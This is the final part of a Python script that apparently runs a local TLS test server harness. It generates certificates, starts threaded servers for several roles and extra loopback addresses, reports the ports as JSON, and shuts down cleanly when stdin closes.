        ca, cert, key = make_certificates(directory)
        context = ssl.SSLContext(ssl.PROTOCOL_TLS_SERVER)
        context.load_cert_chain(cert, key)
        for role in ROLES:
            server = DualServer(role, site, context)
            site.ports[role] = server.server_address[1]
            servers.append(server)
            threading.Thread(target=server.serve_forever, kwargs={"poll_interval": 0.1}, daemon=True).start()
        for address in ("127.0.0.2", "127.0.0.12"):
            try:
                server = DualServer("elsewhere", site, context, address)
            except OSError:
                site.elsewhere[address] = 9
                continue
            site.elsewhere[address] = server.server_address[1]
            servers.append(server)
            threading.Thread(target=server.serve_forever, kwargs={"poll_interval": 0.1}, daemon=True).start()

        def watch_stdin():
            while sys.stdin.buffer.read1(4096):
                pass
            stop()

        threading.Thread(target=watch_stdin, daemon=True).start()
        ready = dict(site.ports)
        ready["ca"] = ca
        print(json.dumps(ready), flush=True)
        while not site.stopping.wait(0.5):
            pass
    finally:
        site.stopping.set()
        for server in servers:
            server.shutdown()
            server.server_close()
        shutil.rmtree(directory, ignore_errors=True)


if __name__ == "__main__":
    main()
